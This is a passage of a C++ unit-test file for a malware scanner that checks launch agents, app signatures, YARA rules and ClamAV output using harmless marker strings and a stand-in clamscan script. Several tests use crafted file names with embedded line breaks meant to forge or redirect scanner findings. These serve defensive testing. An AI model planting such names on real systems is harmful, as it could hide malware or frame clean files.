#include "OrvoScanners/Security/SecurityScanner.hpp"

#include "OrvoCore/Removal/Quarantine.hpp"
#include "OrvoCore/Scan/ScanContext.hpp"
#include "OrvoCore/Scan/Scope.hpp"
#include "OrvoCore/Text/Fixed/Security.hpp"
#include "OrvoCore/Text/S.hpp"
#include "OrvoScanners/Places/JobCommand.hpp"
#include "OrvoScanners/Places/StartupPlaces.hpp"
#include "OrvoScanners/Security/SecurityInternals.hpp"
#include "Platform/DesktopEntry.hpp"
#include "Platform/Errors.hpp"
#include "Platform/Paths.hpp"
#include "Platform/Tasks.hpp"
#include "Platform/TextServices.hpp"
#include "Support/Scanners/MacLayouts.hpp"
#include "Support/EscapedPaths.hpp"
#include "Support/Scanners/CommandForms.hpp"
#include "Support/TempFolder.hpp"
#include "OrvoCoreTests/Removal/ExecutorFixture.hpp"

#include <gtest/gtest.h>

#include <sstream>

#include <cerrno>
#include <chrono>
#include <condition_variable>
#include <mutex>
#include <fcntl.h>
#include <fstream>
#include <functional>
#include <future>
#include <map>
#include <cstring>
#include <stdexcept>
#include <stop_token>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

using namespace orvo;
namespace fs = std::filesystem;
using Lines = std::vector<std::string>;

namespace {

std::string plist(const std::string& body) {
    return "<?xml version=\"1.0\"?><plist version=\"1.0\"><dict>" + body + "</dict></plist>";
}
std::string key(const std::string& name, const std::string& text) {
    return "<key>" + name + "</key><string>" + text + "</string>";
}
std::string job(const std::string& label, const std::string& program) {
    return plist(key("Label", label) + key("Program", program));
}

const std::string markerRule = "rule marker {\n meta:\n  author = \"Test Author\"\n  description = \"a marker\"\n"
                               " strings:\n  $a = \"MALWARE-MARKER\"\n condition:\n  $a\n}\n"
                               "rule marker2 {\n strings:\n  $a = \"MALWARE-MARKER\"\n condition:\n  $a\n}\n";

// A fake root in the macOS layout, every program signed by the system unless named.
struct Mac {
    test::TempFolder temp;
    SecurityOptions options = test::macSecurityOptions(temp.path(), false);
    std::map<std::string, SignatureStatus> signatures;
    Lines bootouts;
    std::vector<std::vector<std::string>> clamRuns;

    Mac() {
        options.check = [this](const URL& url, bool) {
            auto found = signatures.find(url.native());
            return found == signatures.end() ? SignatureStatus::apple() : found->second;
        };
        options.useRules = false;
        options.runTool = [this](const URL& program, const std::vector<std::string>& arguments,
                                 const SecurityOptions::Output&) {
            std::vector<std::string> line{program.native()};
            line.insert(line.end(), arguments.begin(), arguments.end());
            clamRuns.push_back(line);
            return std::string();
        };
    }
    URL root() const { return temp.path(); }
    URL program(const std::string& rel, const std::string& content = "#!/bin/sh\n") const {
        auto path = temp.write(rel, content);
        ::chmod(path.c_str(), 0755);
        return path;
    }
    URL app(const std::string& rel, const std::vector<std::pair<std::string, std::string>>& executables = {{"Main", "x"}}) const {
        temp.write(rel + "/Contents/Info.plist", plist(key("CFBundleIdentifier", "com.example." + URL(rel).stem().native())));
        for (const auto& [name, content] : executables) program(rel + "/Contents/MacOS/" + name, content);
        return temp.path() / rel;
    }
    URL rules(const std::string& text = markerRule) const { return temp.write("rules/test.yar", text).parent_path(); }
    LaunchControl launchd() {
        LaunchControl control;
        control.bootout = [this](const std::string& domain, const URL& file) {
            bootouts.push_back(domain + " " + file.filename().native());
        };
        return control;
    }
    ScanContext::Snapshot scan(Exclusions exclusions = {}) {
        SecurityScanner scanner(options, launchd());
        ScanContext context(Scope(), std::move(exclusions));
        scanner.scan(context);
        return context.snapshot();
    }
};

const ScanItem* itemAt(const ScanContext::Snapshot& result, const URL& url, std::string_view check = {}) {
    for (const auto& item : result.items)
        if (item.url == url && (check.empty() || item.category == check)) return &item;
    return nullptr;
}

Lines urls(const ScanContext::Snapshot& result, const URL& root) {
    Lines list;
    for (const auto& item : result.items) list.push_back(item.url.lexically_relative(root).native());
    return list;
}

} // namespace

TEST(SecurityScanner, AUserAgentRunningAProgramInATemporaryFolder) {
    Mac mac;
    const URL program = mac.program("tmp/x");
    const URL agent = mac.temp.write("home/Library/LaunchAgents/com.evil.plist", job("com.evil.agent", program.native()));
    const auto result = mac.scan();
    const ScanItem* item = itemAt(result, agent);
    ASSERT_TRUE(item);
    EXPECT_EQ(item->category, S::checkTemporaryProgram);
    EXPECT_EQ(item->badge, "high");
    EXPECT_EQ(item->title, "com.evil.agent");
    EXPECT_EQ(item->reason, S::whyTemporaryProgram(program.native()));
    EXPECT_EQ(item->tags, (std::map<std::string, std::string>{{"severity", "high"},
                                                              {"checks", std::string(S::checkTemporaryProgram)},
                                                              {"program", program.native()},
                                                              {"domain", "user"}}));
    EXPECT_TRUE(item->safety.isRemovable());

    SecurityScanner scanner(mac.options, mac.launchd());
    EXPECT_EQ(scanner.prepareRemoval(*item), std::string(S::agentUnloaded));
    EXPECT_EQ(mac.bootouts, (Lines{"gui/" + std::to_string(::getuid()) + " com.evil.plist"}));

    EXPECT_EQ(scanner.moduleID(), "security");
    EXPECT_EQ(scanner.name(), S::securityTool);
    EXPECT_TRUE(scanner.fixedScope());
    EXPECT_TRUE(scanner.quarantines());
    EXPECT_FALSE(scanner.canToggle());
    EXPECT_EQ(scanner.removalVerb(), std::string(S::quarantineEllipsis));
    EXPECT_THROW(scanner.setEnabled(*item, false), FeatureUnsupportedError);
}

TEST(SecurityScanner, LaunchItemsForAllUsersAndDaemonsAreNeverUnloaded) {
    Mac mac;
    const URL program = mac.program("usr/local/bin/tool");
    mac.signatures[program.native()] = SignatureStatus::unsigned_();
    const URL shared = mac.temp.write("Library/LaunchAgents/shared.plist", job("com.shared", program.native()));
    const URL daemon = mac.temp.write("Library/LaunchDaemons/daemon.plist", job("com.daemon", program.native()));
    mac.temp.write("Library/LaunchDaemons/.hidden.plist", job("com.hidden", program.native()));
    mac.temp.write("Library/LaunchDaemons/empty.plist",
                   plist(key("Label", "com.empty") + "<key>ProgramArguments</key><array/>"));
    mac.temp.write("Library/LaunchDaemons/notes.txt", job("com.text", program.native()));
    const auto result = mac.scan();
    EXPECT_EQ(urls(result, mac.root()), (Lines{"Library/LaunchAgents/shared.plist", "Library/LaunchDaemons/daemon.plist"}));
    EXPECT_EQ(result.examined, 3) << "the hidden property list and the text file are not examined";
    EXPECT_EQ(itemAt(result, shared)->tags.at("domain"), "all-users");
    EXPECT_EQ(itemAt(result, daemon)->tags.at("domain"), "system");
    EXPECT_EQ(itemAt(result, daemon)->category, S::checkUnsignedProgram);
    SecurityScanner scanner(mac.options, mac.launchd());
    for (const auto& item : result.items) EXPECT_EQ(scanner.prepareRemoval(item), std::nullopt);
    EXPECT_TRUE(mac.bootouts.empty());
}

TEST(SecurityScanner, AppsAreJudgedByTheirSignature) {
    Mac mac;
    const URL good = mac.app("Applications/Good.app");
    const URL adHoc = mac.app("Applications/AdHoc.app");
    const URL notNotarized = mac.app("home/Applications/Plain.app");
    mac.signatures[good.native()] = SignatureStatus::developerID("TEAM1", true);
    mac.signatures[adHoc.native()] = SignatureStatus::adHoc();
    mac.signatures[notNotarized.native()] = SignatureStatus::developerID("TEAM2", false);
    const auto result = mac.scan();
    EXPECT_EQ(urls(result, mac.root()), (Lines{"Applications/AdHoc.app", "home/Applications/Plain.app"}));
    const ScanItem* item = itemAt(result, adHoc);
    EXPECT_EQ(item->badge, "medium");
    EXPECT_EQ(item->category, S::checkAdHoc);
    EXPECT_EQ(item->kind, ItemKind::bundle);
    EXPECT_EQ(item->appBundleID, "com.example.AdHoc");
    EXPECT_EQ(item->title, "AdHoc");
    EXPECT_EQ(item->tags.count("team"), 0u);
    EXPECT_EQ(itemAt(result, notNotarized)->tags.at("team"), "TEAM2");
    EXPECT_EQ(itemAt(result, notNotarized)->badge, "low");
}

TEST(SecurityScanner, ExcludedEntriesAreNotCheckedAndIgnoredOnesAreCounted) {
    Mac mac;
    const URL program = mac.program("tmp/x");
    const URL excluded = mac.temp.write("Library/LaunchAgents/a.plist", job("a", program.native()));
    mac.temp.write("Library/LaunchAgents/b.plist", job("b", program.native()));
    Exclusions exclusions;
    exclusions.userPaths = {excluded};
    exclusions.ignore = [](const URL& url) { return url.filename() == "b.plist" ? IgnoreMatch::item : IgnoreMatch::none; };
    const auto result = mac.scan(exclusions);
    EXPECT_TRUE(result.items.empty());
    EXPECT_EQ(result.notChecked, (std::vector<NotChecked>{{excluded, NotCheckedReason::excluded()}}));
    EXPECT_EQ(result.counts.at(ScanCount::hiddenByIgnoreList), 1);
}

TEST(SecurityScanner, KnownMalwareGivesOneItemPerContainerNamingTheFirstFileScanned) {
    Mac mac;
    mac.options.useRules = true;
    mac.options.rulesFolder = mac.rules();
    const URL app = mac.app("Applications/Bad.app", {{"A", "..MALWARE-MARKER.."}, {"B", "MALWARE-MARKER"}, {".hidden", "MALWARE-MARKER"}});
    mac.app("Applications/Clean.app", {{"Main", "nothing here"}});
    const URL program = mac.program("usr/local/bin/agent", "MALWARE-MARKER");
    const URL agent = mac.temp.write("Library/LaunchAgents/agent.plist", job("com.marked", program.native()));
    const auto result = mac.scan();
    EXPECT_EQ(urls(result, mac.root()), (Lines{"Library/LaunchAgents/agent.plist", "Applications/Bad.app"}));
    const ScanItem* item = itemAt(result, app);
    EXPECT_EQ(item->category, S::checkKnownMalware);
    EXPECT_EQ(item->reason, S::whyKnownMalware("marker", "Test Author", "a marker", (app / "Contents/MacOS/A").native()));
    EXPECT_EQ(item->tags, (std::map<std::string, std::string>{{"severity", "high"},
                                                              {"checks", std::string(S::checkKnownMalware)},
                                                              {"rule", "marker, marker2"},
                                                              {"ruleAuthor", "Test Author"}}));
    EXPECT_EQ(item->title, "Bad");
    EXPECT_EQ(item->kind, ItemKind::bundle);
    EXPECT_EQ(itemAt(result, agent)->title, "com.marked");
    EXPECT_EQ(itemAt(result, agent)->kind, ItemKind::file);
    EXPECT_TRUE(itemAt(result, agent)->reason.ends_with("Rules from signature-base, Detection Rule License 1.1."));
}

TEST(SecurityScanner, TheRulePassRunsOnlyWithARuleFolderAndABrokenSetIsNotChecked) {
    Mac mac;
    mac.app("Applications/Bad.app", {{"A", "MALWARE-MARKER"}});
    mac.options.useRules = true;
    mac.options.rulesFolder = std::nullopt;
    EXPECT_TRUE(mac.scan().items.empty());

    mac.options.rulesFolder = mac.rules("rule broken {");
    auto result = mac.scan();
    EXPECT_TRUE(result.items.empty());
    EXPECT_TRUE(result.notChecked.empty());

    const URL broken = mac.temp.folder("broken");
    mac.temp.write("broken/x.yar", markerRule);
    mac.temp.write("broken/x.yara", markerRule);
    mac.options.rulesFolder = broken;
    const URL program = mac.program("tmp/x");
    mac.temp.write("Library/LaunchAgents/a.plist", job("a", program.native()));
    mac.options.useClamAV = true;
    mac.options.clamscan = URL("/usr/bin/clamscan");
    result = mac.scan();
    EXPECT_EQ(result.notChecked,
              (std::vector<NotChecked>{{broken, NotCheckedReason::ioError("YARA: rule set broke at x.yara")}}));
    EXPECT_EQ(result.items.size(), 1u) << "the launch pass's finding stays";
    EXPECT_EQ(mac.clamRuns.size(), 1u) << "the scan goes on to ClamAV";
}

// A name of a --file-list as the file it stands for: a link of the run's own, or the file's path.
std::string fileOf(const std::string& name) {
    return fs::is_symlink(name) ? fs::read_symlink(name).native() : name;
}

// The names a clamscan run was handed in its --file-list.
Lines clamNames(const std::vector<std::string>& arguments) {
    Lines names;
    if (arguments.empty() || !arguments.back().starts_with("--file-list=")) return names;
    std::ifstream list(arguments.back().substr(std::string_view("--file-list=").size()));
    for (std::string name; std::getline(list, name);) names.push_back(name);
    return names;
}

// The rule and ClamAV passes run on their own (as the benchmarks run them), with
// no app or launch pass before them, still hand what they found to the scan.
TEST(SecurityScanner, EachContentPassRunOnItsOwnListsWhatItFound) {
    Mac mac;
    const URL app = mac.app("Applications/Bad.app", {{"A", "MALWARE-MARKER"}});
    const URL program = app / "Contents/MacOS/A";
    mac.options.runTool = [&](const URL&, const std::vector<std::string>& arguments, const SecurityOptions::Output&) {
        std::string output;
        for (const auto& name : clamNames(arguments))
            if (fileOf(name) == program.native()) output += name + ": Osx.Trojan.Test-1 FOUND\n";
        return output;
    };
    struct Case {
        const char* pass;
        std::function<void(const SecurityScanner&, ScanContext&)> run;
        std::string_view check;
    };
    const std::vector<Case> cases{
        {"rules", [&](const SecurityScanner& s, ScanContext& c) { s.knownMalware(mac.rules(), c); },
         S::checkKnownMalware},
        {"ClamAV", [&](const SecurityScanner& s, ScanContext& c) { s.clamAV(mac.root() / "bin/clamscan", c); },
         S::checkClam},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.pass);
        const SecurityScanner scanner(mac.options, mac.launchd());
        ScanContext context{Scope(), Exclusions()};
        c.run(scanner, context);
        const auto result = context.snapshot();
        ASSERT_EQ(urls(result, mac.root()), Lines{"Applications/Bad.app"});
        EXPECT_EQ(result.items[0].category, c.check);
        EXPECT_EQ(result.items[0].tags.at("severity"), "high");
        EXPECT_TRUE(result.notChecked.empty());
    }
}

TEST(SecurityScanner, ClamAVFindingsAndFailures) {
    Mac mac;
    const URL bad = mac.app("Applications/Bad.app");
    const URL loose = mac.temp.write("home/Library/LaunchAgents/a: b", "x");
    const URL gone = mac.temp.write("Applications/gone", "x");
    const URL replaced = mac.temp.write("Applications/replaced", "x");
    const URL outside = mac.temp.write("elsewhere/x", "x");
    mac.options.useClamAV = true;
    mac.options.clamscan = mac.root() / "bin/clamscan";
    const std::map<std::string, std::string> signatures{{(bad / "Contents/MacOS/Main").native(), "Osx.Trojan.Test-1"},
                                                        {(bad / "Contents/Info.plist").native(), "Other.Sig"},
                                                        {gone.native(), "Gone.Sig"},
                                                        {replaced.native(), "Replaced.Sig"},
                                                        {loose.native(), "c"}};
    Lines names;
    // Answers for the names it is handed, as clamscan does, around lines that
    // name nothing it was handed: a file outside the places, a warning, a line
    // without a separator. Meanwhile one file goes and another is replaced by a
    // new file of the same name, which was never scanned.
    mac.options.runTool = [&](const URL& program, const std::vector<std::string>& arguments,
                              const SecurityOptions::Output&) {
        std::vector<std::string> line{program.native()};
        line.insert(line.end(), arguments.begin(), arguments.end());
        mac.clamRuns.push_back(line);
        names = clamNames(arguments);
        std::string output = outside.native() + ": Outside.Sig FOUND\n";
        for (const auto& name : names) {
            auto found = signatures.find(fileOf(name));
            if (found != signatures.end()) output += name + ": " + found->second + " FOUND\n\n";
        }
        fs::remove(gone);
        mac.temp.write("Applications/replaced.new", "x");
        fs::rename(mac.root() / "Applications/replaced.new", replaced);
        return output + "LibClamAV Warning: something\nno separator FOUND\n";
    };
    auto result = mac.scan();
    ASSERT_EQ(mac.clamRuns.size(), 1u);
    EXPECT_EQ(Lines(mac.clamRuns[0].begin(), mac.clamRuns[0].end() - 1),
              (Lines{(mac.root() / "bin/clamscan").native(), "--no-summary", "--follow-dir-symlinks=0",
                     "--follow-file-symlinks=1"}));
    EXPECT_TRUE(mac.clamRuns[0].back().starts_with("--file-list=" + (mac.root() / "cache/orvo-clean/").native()))
        << "in the user's own folder, not a shared temporary one";
    EXPECT_EQ(names, (Lines{gone.native(), replaced.native(), (bad / "Contents/Info.plist").native(),
                            (bad / "Contents/MacOS/Main").native(), loose.native()}))
        << "every regular file in the places by its own path, a folder's own files first, by name";
    EXPECT_TRUE(fs::is_empty(mac.root() / "cache/orvo-clean")) << "the list goes with the run";
    // Two findings in one app are one item holding both.
    EXPECT_EQ(result.items[1].tags.at("signature"), "c");
    EXPECT_EQ(SecurityScanner::parseClam("/tmp/a: b: c FOUND\n"),
              (std::vector<std::pair<std::string, std::string>>{{"/tmp/a: b", "c"}}));

    mac.options.runTool = [](const URL&, const std::vector<std::string>&, const SecurityOptions::Output&) -> std::string {
        throw UserError("LibClamAV Error: no database");
    };
    const URL program = mac.program("tmp/x");
    mac.temp.write("Library/LaunchAgents/a.plist", job("a", program.native()));
    result = mac.scan();
    EXPECT_EQ(result.notChecked, (std::vector<NotChecked>{{mac.root() / "bin/clamscan",
                                                           NotCheckedReason::ioError("ClamAV couldn't run: LibClamAV Error: no database")}}));
    EXPECT_EQ(result.items.size(), 1u);
}

// clamscan prints the names it scans raw, line breaks and all. The stand-in
// does the same for every file holding the marker, whether it walks the folders
// it is given or reads the list.
const char* const fakeClamscan = R"sh(#!/bin/sh
list=; nodirlinks=
for a in "$@"; do
  case "$a" in --file-list=*) list="${a#--file-list=}";; --follow-dir-symlinks=0) nodirlinks=1;; esac
done
check() {
  if [ -L "$1" ] && [ -d "$1" ] && [ -n "$nodirlinks" ]; then return; fi
  if [ -d "$1" ]; then
    find "$1" -type f -exec sh -c 'for f; do grep -q MALWARE-MARKER "$f" && printf "%s: Test.Marker FOUND\n" "$f"; done; true' sh {} +
  elif [ -f "$1" ] && grep -q MALWARE-MARKER "$1"; then
    printf '%s: Test.Marker FOUND\n' "$1"
  fi
}
if [ -n "$list" ]; then
  while IFS= read -r name; do check "$name"; done < "$list"
else
  for a in "$@"; do case "$a" in -*) ;; *) check "$a";; esac; done
fi
exit 0
)sh";

TEST(SecurityScanner, NamesWithLineBreaksForgeNoClamAVFinding) {
    Mac mac;
    const std::string marker = "MALWARE-MARKER";
    mac.app("Applications/Good.app");
    mac.app("Applications/Bad.app", {{"Main", marker}});
    // Its first line names the clean Good.app, its second a relative path.
    mac.temp.write("Applications/Good.app: Osx.Trojan.Fake FOUND\nx", marker);
    // The second line of a file in an app folder names a path relative to the working folder.
    mac.temp.write("Applications/x\n.ssh/id", marker);
    // The second line of a file in an app folder names the clean tool by its absolute path.
    const URL clean = mac.program("tmp/clean-tool");
    const URL nested = mac.temp.write(URL("Applications/y\n") / clean.relative_path(), marker);
    mac.program("tmp/evil", marker);
    mac.options.executableFolders = {mac.root() / "tmp"};
    mac.options.useClamAV = true;
    const URL clamscan = mac.temp.write("bin/clamscan", fakeClamscan);
    ::chmod(clamscan.c_str(), 0755);
    mac.options.clamscan = clamscan;
    mac.options.runTool = SecurityOptions::defaultRunner();

    const auto result = mac.scan();
    EXPECT_TRUE(result.notChecked.empty());
    EXPECT_EQ(urls(result, mac.root()),
              (Lines{"Applications/Good.app: Osx.Trojan.Fake FOUND\nx", "Applications/Bad.app",
                     "Applications/x\n.ssh/id", nested.lexically_relative(mac.root()).native(), "tmp/evil"}))
        << "each infected file under its own whole name; nothing for Good.app, the clean tool or a relative path";
    for (const auto& item : result.items) EXPECT_EQ(item.tags.at("signature"), "Test.Marker") << item.url;
    ASSERT_EQ(result.items.size(), 5u);
    EXPECT_EQ(result.items[2].reason, S::whyClam("Test.Marker", (mac.root() / "Applications/x\n.ssh/id").native()));
}

TEST(SecurityScanner, APlaceWhoseLinksCannotBeMadeIsNotCheckedWhileTheOthersAreScanned) {
    Mac mac;
    const std::string marker = "MALWARE-MARKER";
    mac.app("Applications/Bad.app", {{"Main", marker}});
    mac.program("tmp/evil", marker);
    mac.temp.write("tmp/x\ny", marker); // needs a link
    mac.program("bin-user/tool", marker);
    mac.options.executableFolders = {mac.root() / "tmp", mac.root() / "bin-user"};
    mac.options.useClamAV = true;
    const URL clamscan = mac.temp.write("bin/clamscan", fakeClamscan);
    ::chmod(clamscan.c_str(), 0755);
    mac.options.clamscan = clamscan;
    mac.options.runTool = SecurityOptions::defaultRunner();
    // As when another user has filled the folder's volume.
    mac.options.makeLink = [](const std::string&, const std::string&) { return ENOSPC; };

    const auto result = mac.scan();
    EXPECT_EQ(result.notChecked,
              (std::vector<NotChecked>{{mac.root() / "tmp",
                                        NotCheckedReason::ioError(S::clamPlaceFailed(std::strerror(ENOSPC)))}}));
    EXPECT_EQ(urls(result, mac.root()), (Lines{"Applications/Bad.app", "bin-user/tool"}));

    // With no folder of its own to work in, nothing runs and clamscan is noted.
    mac.options.makeLink = SecurityOptions(mac.options).makeLink;
    mac.temp.write("cache/blocked", "a file where a folder belongs");
    mac.options.clamWorkFolders = {mac.root() / "cache/blocked/orvo-clean"};
    const auto blocked = mac.scan();
    ASSERT_EQ(blocked.notChecked.size(), 1u);
    EXPECT_EQ(blocked.notChecked[0].url, clamscan);
    EXPECT_TRUE(blocked.items.empty());
}

TEST(SecurityScanner, TheRealClamscanReadsTheListAsItIsHandedOver) {
    const URL clamscan("/usr/bin/clamscan");
    ASSERT_TRUE(fs::exists(clamscan)) << "scripts/setup.sh installs clamav";
    Mac mac;
    const std::string marker = "xx MALWARE-MARKER yy";
    mac.app("Applications/Bad.app", {{"Main", marker}});
    mac.app("Applications/Good.app");
    for (const char* name : {"tmp/a: b FOUND", "tmp/ lead", "tmp/trail ", "tmp/x\ny", "tmp/tab\tin"})
        mac.temp.write(name, marker);
    mac.program("tmp/clean", "clean");
    mac.options.executableFolders = {mac.root() / "tmp"};
    mac.options.useClamAV = true;
    mac.options.clamscan = clamscan;
    // A database of one signature, made for the test: any file holding the marker.
    std::string hex;
    for (unsigned char c : std::string("MALWARE-MARKER")) {
        static const char digits[] = "0123456789abcdef";
        hex += digits[c >> 4];
        hex += digits[c & 15];
    }
    const URL database = mac.temp.write("db/one.ndb", "Test.Marker:0:*:" + hex + "\n");
    mac.options.runTool = [run = SecurityOptions::defaultRunner(), database](const URL& program,
                                                                            std::vector<std::string> arguments,
                                                                            const SecurityOptions::Output& seen) {
        arguments.insert(arguments.begin(), "--database=" + database.native());
        return run(program, arguments, seen);
    };

    const auto result = mac.scan();
    EXPECT_TRUE(result.notChecked.empty());
    EXPECT_EQ(urls(result, mac.root()),
              (Lines{"Applications/Bad.app", "tmp/ lead", "tmp/a: b FOUND", "tmp/tab\tin", "tmp/trail ",
                     "tmp/x\ny"}));
    for (const auto& item : result.items) EXPECT_EQ(item.tags.at("signature"), "Test.Marker.UNOFFICIAL") << item.url;
}

TEST(SecurityScanner, ACancelledScanEndsWithTheCancellation) {
    Mac mac;
    const URL program = mac.program("tmp/x");
    mac.temp.write("Library/LaunchAgents/a.plist", job("a", program.native()));
    std::stop_source stop;
    stop.request_stop();
    CancellationScope scope(stop.get_token());
    EXPECT_THROW(mac.scan(), CancellationError);
}

// A scan stopped where `stop` says: what the context holds once it has ended
// with the cancellation.
ScanContext::Snapshot stoppedScan(Mac& mac, std::stop_source& stop, ProgressCallback onProgress = {}) {
    SecurityScanner scanner(mac.options, mac.launchd());
    ScanContext context(Scope(), Exclusions(), std::move(onProgress));
    CancellationScope scope(stop.get_token());
    EXPECT_THROW(scanner.scan(context), CancellationError);
    return context.snapshot();
}

TEST(SecurityScanner, AStopInAnyPassKeepsEveryFindingMadeBeforeIt) {
    // One finding of each pass: two user agents running programs in a
    // temporary folder, an unsigned app, an app the rules know, and a file
    // ClamAV knows.
    struct Case {
        const char* pass;
        Lines kept;
    };
    const Lines launch{"Library/LaunchAgents/a.plist", "Library/LaunchAgents/b.plist"};
    const Lines apps{"Applications/Unsigned.app"};
    const Lines rules{"Applications/Zbad.app"};
    auto plus = [](Lines a, const Lines& b) {
        a.insert(a.end(), b.begin(), b.end());
        return a;
    };
    const Case cases[] = {
        {"launch items", launch},
        {"apps", plus(launch, apps)},
        {"rules", plus(launch, apps)},
        {"ClamAV", plus(plus(plus(launch, apps), rules), {"tmp/y"})},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.pass);
        Mac mac;
        const std::string pass = c.pass;
        const URL x = mac.program("tmp/x");
        const URL y = mac.program("tmp/y");
        mac.temp.write("Library/LaunchAgents/a.plist", job("a", x.native()));
        mac.temp.write("Library/LaunchAgents/b.plist", job("b", y.native()));
        mac.signatures[mac.app("Applications/Unsigned.app").native()] = SignatureStatus::unsigned_();
        mac.app("Applications/Zbad.app", {{"Main", "MALWARE-MARKER"}});
        mac.options.executableFolders = {mac.root() / "tmp"};
        mac.options.useRules = true;
        mac.options.rulesFolder = mac.rules();
        mac.options.ruleThreads = 1;
        mac.options.useClamAV = true;
        mac.options.clamscan = mac.root() / "bin/clamscan";
        std::stop_source stop;
        // The launch pass asks about b's program, the apps pass reads each app
        // (reads 1 and 2), the rule pass's walk reads them again.
        mac.options.check = [&, check = mac.options.check](const URL& url, bool revocation) {
            if (pass == "launch items" && url == y) stop.request_stop();
            return check(url, revocation);
        };
        int reads = 0;
        mac.options.readApp = [&, read = mac.options.readApp](const URL& url, const SecurityOptions& options) {
            ++reads;
            if ((pass == "apps" && reads == 2) || (pass == "rules" && reads == 3)) stop.request_stop();
            checkCancellation();
            return read(url, options);
        };
        // As the default runner does: what clamscan printed goes out as it comes,
        // then the stop ends the run.
        mac.options.runTool = [&](const URL&, const std::vector<std::string>& arguments,
                                  const SecurityOptions::Output& seen) -> std::string {
            for (const auto& name : clamNames(arguments))
                if (fileOf(name) == y.native()) seen(name + ": Test.Sig FOUND\n");
            stop.request_stop();
            checkCancellation();
            return {};
        };

        const auto result = stoppedScan(mac, stop);
        EXPECT_EQ(urls(result, mac.root()), c.kept);
        EXPECT_TRUE(stop.stop_requested());
    }
}

TEST(SecurityScanner, TheClamAVPassReadsTheDirectEntriesOfTheTemporaryFoldersAndAppAndLaunchFoldersWhole) {
    Mac mac;
    mac.app("Applications/Some.app");
    mac.temp.write("Library/LaunchAgents/deep/a.plist", "x");
    mac.program("tmp/tool");
    mac.temp.write("tmp/.hidden", "x");
    mac.temp.write("tmp/notes.txt", "x");
    mac.temp.write("tmp/build/obj/deep.o", "x");
    mac.program("tmp/build/bin/deep-tool");
    fs::create_symlink(mac.root() / "tmp/notes.txt", mac.root() / "tmp/link");
    mac.temp.write("shm/segment", "x");
    mac.temp.write("shm/sub/file", "x");
    // This application's own cache, wherever it lies, is never read.
    mac.temp.write("Applications/own cache/yara-rules/0123.rules", "MALWARE-MARKER");
    mac.options.ownFolders = {mac.root() / "Applications/own cache"};
    mac.options.executableFolders = {mac.root() / "tmp", mac.root() / "shm"};
    mac.options.useClamAV = true;
    mac.options.clamscan = mac.root() / "bin/clamscan";
    Lines names;
    mac.options.runTool = [&](const URL&, const std::vector<std::string>& arguments, const SecurityOptions::Output&) {
        for (const auto& name : clamNames(arguments)) names.push_back(URL(fileOf(name)).lexically_relative(mac.root()));
        return std::string();
    };
    mac.scan();
    EXPECT_EQ(names, (Lines{"Applications/Some.app/Contents/Info.plist", "Applications/Some.app/Contents/MacOS/Main",
                            "Library/LaunchAgents/deep/a.plist", "tmp/.hidden", "tmp/notes.txt", "tmp/tool",
                            "shm/segment"}));
}

TEST(SecurityScanner, NoPassReadsTheApplicationsOwnCache) {
    Mac mac;
    const std::string marker = "MALWARE-MARKER";
    const URL own = mac.root() / "Applications/own cache";
    // The compiled rules hold the rules' own strings; an agent that names the
    // file sends the rule pass there, an app folder sends ClamAV.
    const URL rules = mac.temp.write("Applications/own cache/yara-rules/0123.rules", marker);
    mac.temp.write("Library/LaunchAgents/a.plist", job("a", rules.native()));
    mac.app("Applications/Bad.app", {{"Main", marker}});
    mac.options.ownFolders = {own};
    mac.options.useRules = true;
    mac.options.rulesFolder = mac.rules();
    mac.options.useClamAV = true;
    const URL clamscan = mac.temp.write("bin/clamscan", fakeClamscan);
    ::chmod(clamscan.c_str(), 0755);
    mac.options.clamscan = clamscan;
    mac.options.runTool = SecurityOptions::defaultRunner();
    const auto result = mac.scan();
    EXPECT_EQ(urls(result, mac.root()), (Lines{"Applications/Bad.app"}));
    ASSERT_EQ(result.items.size(), 1u);
    EXPECT_EQ(result.items[0].tags.at("checks"),
              std::string(S::checkKnownMalware) + ", " + std::string(S::checkClam));

    // The application's cache by default.
    EXPECT_EQ(SecurityOptions({}, {}, mac.root(), false, {}).ownFolders,
              (std::vector<URL>{platform::Paths::current().appCacheFolder()}));
}

TEST(SecurityScanner, TheClamAVPassShowsProgressAsClamscanReportsFilesAndAStopEndsItAtOnce) {
    Mac mac;
    const URL x = mac.program("tmp/x");
    mac.temp.write("Library/LaunchAgents/a.plist", job("a", x.native()));
    mac.temp.write("tmp/first", "x");
    mac.temp.write("tmp/second", "x");
    mac.options.executableFolders = {mac.root() / "tmp"};
    mac.options.useClamAV = true;
    // Reports the first file of its list and finds something in it, then takes
    // its time over the next: in a child of its own, which the stop ends too.
    const URL clamscan = mac.temp.write("bin/clamscan", R"sh(#!/bin/sh
for a in "$@"; do case "$a" in --file-list=*) list="${a#--file-list=}";; esac; done
IFS= read -r first < "$list"
printf '%s: Test.Sig FOUND\n' "$first"
sleep 60
echo "never"
)sh");
    ::chmod(clamscan.c_str(), 0755);
    mac.options.clamscan = clamscan;
    mac.options.runTool = SecurityOptions::defaultRunner();

    std::mutex lock;
    std::condition_variable reported;
    std::vector<ScanProgress> reports;
    auto onProgress = [&](const ScanProgress& progress) {
        std::lock_guard guard(lock);
        reports.push_back(progress);
        reported.notify_all();
    };
    // The first of its list: the launch folders come before the temporary one.
    const URL first = mac.root() / "Library/LaunchAgents/a.plist";
    std::stop_source stop;
    auto scan = std::async(std::launch::async, [&] { return stoppedScan(mac, stop, onProgress); });
    // However the test ends, the scan is stopped and waited for.
    struct StopAtEnd {
        std::stop_source& stop;
        ~StopAtEnd() { stop.request_stop(); }
    } stopAtEnd{stop};
    {
        std::unique_lock guard(lock);
        const bool moved = reported.wait_for(guard, std::chrono::minutes(2), [&] {
            return std::any_of(reports.begin(), reports.end(), [&](const auto& p) { return p.current == first; });
        });
        std::string seen;
        for (const auto& report : reports) seen += (report.current ? report.current->native() : "-") + "\n";
        ASSERT_TRUE(moved) << "no progress while clamscan runs; reports:\n" << seen;
        EXPECT_GE(reports.back().examined, 1);
    }
    const auto stopped = std::chrono::steady_clock::now();
    stop.request_stop();
    ASSERT_EQ(scan.wait_for(std::chrono::minutes(2)), std::future_status::ready);
    // Its child sleeps a minute: well under that, however busy the machine, it was killed.
    EXPECT_LT(std::chrono::steady_clock::now() - stopped, std::chrono::seconds(20))
        << "clamscan and its child are killed at once";
    const auto result = scan.get();
    ASSERT_EQ(urls(result, mac.root()), (Lines{"Library/LaunchAgents/a.plist"}));
